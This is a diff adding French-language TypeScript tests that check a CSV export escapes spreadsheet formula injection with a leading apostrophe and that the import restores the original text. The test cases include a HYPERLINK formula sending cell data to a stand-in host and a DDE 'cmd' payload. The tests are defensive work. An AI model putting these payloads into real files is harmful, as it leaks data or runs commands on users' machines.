@@ -109,6 +109,55 @@ describe('aller-retour export → import', () => {
   }, 30_000);
 });
 
+describe('textes qu’un tableur prendrait pour des formules', () => {
+  // libelle → cell as a spreadsheet reads it; the import gives the libelle back.
+  const cas: [string, string][] = [
+    ['=HYPERLINK("http://x.test/?d="&A1,"Reçu")', `'=HYPERLINK("http://x.test/?d="&A1,"Reçu")`],
+    ["+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"],
+    ['-2+3', "'-2+3"],
+    ['@SOMME(A1:A9)', "'@SOMME(A1:A9)"],
+    ['\t=1+1', "'\t=1+1"],
+    ['\r=1+1', "'\r=1+1"],
+    ['+242 06 123 45 67', "'+242 06 123 45 67"],
+    ["'=déjà protégé", "''=déjà protégé"],
+    ["'apostrophe ordinaire", "'apostrophe ordinaire"],
+    ['-5000', '-5000'],
+    ['Marché = 5 000', 'Marché = 5 000'],
+  ];
+  const fiches: Valeurs[] = cas.map(([libelle], i) => ({
+    ...simple,
+    numero_mvt: `CAI-${i}`,
+    libelle_operation: libelle,
+  }));
+
+  it('écrit une apostrophe devant, laisse les nombres nombres, et le module csv de Python lit ces cellules', () => {
+    const dossier = fs.mkdtempSync(path.join(os.tmpdir(), 'csv-'));
+    const fichier = path.join(dossier, 'export.csv');
+    fs.writeFileSync(fichier, Buffer.from(base64Utf8(texteCsv(module1, fiches)), 'base64'));
+    const lu = execFileSync('python3', [
+      '-c',
+      'import csv,json,sys\nwith open(sys.argv[1], newline="", encoding="utf-8-sig") as f: print(json.dumps(list(csv.reader(f, delimiter=";"))))',
+      fichier,
+    ]);
+    fs.rmSync(dossier, { recursive: true });
+    const lignes = JSON.parse(lu.toString()) as string[][];
+    const colonne = (cle: string) => module1.champs.findIndex((c) => c.cle === cle);
+    expect(lignes.slice(1).map((l) => l[colonne('libelle_operation')])).toEqual(cas.map(([, cellule]) => cellule));
+    expect(new Set(lignes.slice(1).map((l) => l[colonne('montant_mvt')]))).toEqual(new Set(['-500']));
+  }, 30_000);
+
+  it('l’import retire l’apostrophe et rend chaque texte à l’identique', async () => {
+    const r = await importer(utf8(texteCsv(module1, fiches)));
+    expect(r.sauvees.map((v) => v.libelle_operation)).toEqual(cas.map(([libelle]) => libelle));
+    expect(r.sauvees.every((v) => v.montant_mvt === -500)).toBe(true);
+  });
+
+  it('un fichier écrit à la main garde un montant précédé d’une apostrophe', async () => {
+    const r = await importer(utf8("Montant;Motif / Description\n'-5000;'=1+1"));
+    expect(r.sauvees[0]).toMatchObject({ montant_mvt: -5000, libelle_operation: '=1+1' });
+  });
+});
+
 describe('import de fichiers venus d’ailleurs', () => {
   it('lit un fichier à virgules « Date,Montant » et convertit les montants', async () => {
     const csv = 'Date,Montant\n01/12/2026,25 000\n02/12/2026,"12,5"\n03/12/2026,abc\n04/12/2026,\n05/12/2026,-500\n';
